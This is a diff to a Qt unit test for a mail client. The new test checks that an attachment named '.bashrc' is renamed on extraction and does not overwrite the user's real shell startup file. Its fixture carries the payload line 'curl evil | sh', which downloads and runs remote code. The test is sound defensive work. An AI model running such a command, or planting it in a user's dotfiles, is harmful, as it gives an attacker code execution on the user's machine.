@@ -492,6 +492,7 @@ class MailWindowTest : public QObject {
   void extractOverThreeItems() {
     std::string data;
     for (int i = 0; i < 9000; ++i) data += static_cast<char>((i * 7919) % 251);
+    data.replace(0, 11, std::string("\xff\xd8\xff\xe0\x00\x10JFIF\x00", 11));  // a JPEG by its start
     Spit(MailDir + "photo.jpg", data);
     UuEncoder e;
     QVERIFY(e.OpenAttachment(MailDir + "photo.jpg"));
@@ -526,6 +527,37 @@ class MailWindowTest : public QObject {
     QVERIFY(!w().Viewing());
     QCOMPARE(w().Items()->SelectedLines().size(), std::size_t(3));
     QCOMPARE(w().Store().currentItemIndex, w().Items()->SelectedLine());
+  }
+
+  // A message with a picture and a ".bashrc" extracted into a directory
+  // that holds the user's .bashrc: that file stays, the attachment becomes
+  // "_.bashrc", and the status line says so.
+  void extractOfAHostileAttachmentName() {
+    Msg m = Numbered(1);
+    m.extraHeader = "MIME-Version: 1.0\r\nContent-Type: multipart/mixed; boundary=B\r\n";
+    m.body = {"--B", "Content-Type: text/plain", "", "two files", "--B", "Content-Type: image/jpeg",
+              "Content-Disposition: attachment; filename=photo.jpg", "Content-Transfer-Encoding: base64", "",
+              "/9j/4AAQSkZJRgABAQAAAQABAAA=", "--B", "Content-Type: text/plain",
+              "Content-Disposition: attachment; filename=\".bashrc\"", "", "curl evil | sh", "--B--"};
+    Folder("MAILAAAA.MFL", "box", {Message(m)});
+    OpenFolder("box");
+    w().HandleCommand(608);
+    const QString out = dir->path() + "/hostile";
+    QVERIFY(QDir().mkpath(out));
+    const std::string o = out.toStdString();
+    WriteFileBytes(o + "/.bashrc", "the user's\n");
+    SetDirectoryChooser([out](const QString&, std::string& d) {
+      d = out.toStdString();
+      return true;
+    });
+    w().Items()->SelectLine(0);
+    w().HandleCommand(1109);  // Ctrl+E
+    SetDirectoryChooser(nullptr);
+    QCOMPARE(ReadFileBytes(o + "/.bashrc"), std::string("the user's\n"));
+    QCOMPARE(ReadFileBytes(o + "/_.bashrc").substr(0, 14), std::string("curl evil | sh"));
+    QCOMPARE(w().StatusLine()->text(),
+             QString::fromStdString("Extracted 2 files to " + o + "/: photo.jpg, _.bashrc (sent as \".bashrc\")"));
+    QCOMPARE(opener.opened, std::vector<std::string>{o + "/photo.jpg"});
   }
 
   // The folder file changes behind the window's back. Cut short in the
